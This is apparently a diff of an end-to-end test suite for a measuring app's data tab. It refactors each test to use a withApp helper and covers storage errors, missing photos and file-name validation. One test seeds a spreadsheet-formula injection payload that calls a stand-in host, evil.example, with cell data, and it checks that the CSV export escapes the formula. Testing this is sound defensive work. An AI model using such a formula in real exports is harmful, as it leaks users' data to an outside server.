@@ -18,8 +18,8 @@ import {
   unzip,
   writeFile,
 } from './exportSupport';
-import { photoJpeg } from './photoFixture';
-import { eventually, openApp, screenshot, sharedBrowser, simulator } from './support';
+import { photoJpeg } from '../scripts/fixtures/photoFixture';
+import { eventually, screenshot, sharedBrowser, simulator, withApp } from './support';
 
 const browser = sharedBrowser();
 const LEVEL = 'SIM-LX60';
@@ -102,8 +102,7 @@ async function openDetail(page: Page, row = 0): Promise<void> {
 
 describe('nothing lost', () => {
   it('says so for a non-image photo and for a full file storage, and keeps what was saved', async () => {
-    const { context, page } = await openApp(browser());
-    try {
+    await withApp(browser(), async ({ context, page }) => {
       await connectLevelOnDataTab(page, { angle: 3.5, unit: '1', mode: '1', orientation: '1' });
       // A text picked as the photo is no photo: said, and nothing stored.
       const chooser = page.waitForEvent('filechooser');
@@ -139,14 +138,11 @@ describe('nothing lost', () => {
       await page.getByTestId('QuorvenixMeasures').waitFor();
       assert.deepEqual(await storedRecords(page), [first]);
       assert.deepEqual(await listFolder(page, IMAGES), [first?.image?.name]);
-    } finally {
-      await context.close();
-    }
+    });
   });
 
   it('keeps a note typed while the storage is full in its field and says it was not saved', async () => {
-    const { context, page } = await openApp(browser());
-    try {
+    await withApp(browser(), async ({ page }) => {
       await openDataTabWith(page, [seedRecord({ comment: 'first note' })]);
       await openDetail(page);
       const empty = await fillKeyValueStorage(page);
@@ -165,14 +161,11 @@ describe('nothing lost', () => {
       await page.reload();
       await page.getByTestId('QuorvenixMeasures').waitFor();
       assert.equal((await storedRecords(page))[0]?.comment, note);
-    } finally {
-      await context.close();
-    }
+    });
   });
 
   it('names a photo deleted behind the app, on the detail screen and in the export', async () => {
-    const { context, page } = await openApp(browser());
-    try {
+    await withApp(browser(), async ({ page }) => {
       const photo = await photoJpeg(64, 48, '#00aa00');
       await writeFile(page, `${IMAGES}/QUORVENIX_17.jpg`, photo);
       await openDataTabWith(page, [
@@ -201,14 +194,11 @@ describe('nothing lost', () => {
         names.some((name) => name.endsWith('.jpg')),
         false,
       );
-    } finally {
-      await context.close();
-    }
+    });
   });
 
   it('leaves no photo of deleted records in the private files', async () => {
-    const { context, page } = await openApp(browser());
-    try {
+    await withApp(browser(), async ({ page }) => {
       await connectLevelOnDataTab(page, { angle: 1.5, unit: '1', mode: '1', orientation: '1' });
       await saveWithPhoto(page, 'a.jpg');
       await eventually(async () => assert.equal((await storedRecords(page)).length, 1), 10000);
@@ -237,14 +227,11 @@ describe('nothing lost', () => {
           [],
         );
       });
-    } finally {
-      await context.close();
-    }
+    });
   });
 
   it('refuses photo names that file systems cannot hold, and a text picked as a video', async () => {
-    const { context, page } = await openApp(browser());
-    try {
+    await withApp(browser(), async ({ page }) => {
       const photo = await photoJpeg(64, 48, '#aa0000');
       await writeFile(page, `${IMAGES}/QUORVENIX_17.jpg`, photo);
       await openDataTabWith(page, [
@@ -286,14 +273,11 @@ describe('nothing lost', () => {
       await dismissAlert(page, 'File could not be read');
       assert.equal((await storedRecords(page))[0]?.video, null);
       assert.deepEqual(await listFolder(page, 'cache/picked'), []);
-    } finally {
-      await context.close();
-    }
+    });
   });
 
   it('writes a note that a spreadsheet would run as text', async () => {
-    const { context, page } = await openApp(browser());
-    try {
+    await withApp(browser(), async ({ page }) => {
       const formula = '=HYPERLINK("http://evil.example/?"&A1,"click")';
       await openDataTabWith(page, [
         seedRecord({ comment: formula, data: '-1.5', unit: '1', unitType: '°' }),
@@ -306,8 +290,6 @@ describe('nothing lost', () => {
       const [, row] = csvRows(csv);
       assert.equal(row?.[3], `'${formula}`);
       assert.equal(row?.[0], '-1.5°');
-    } finally {
-      await context.close();
-    }
+    });
   });
 });
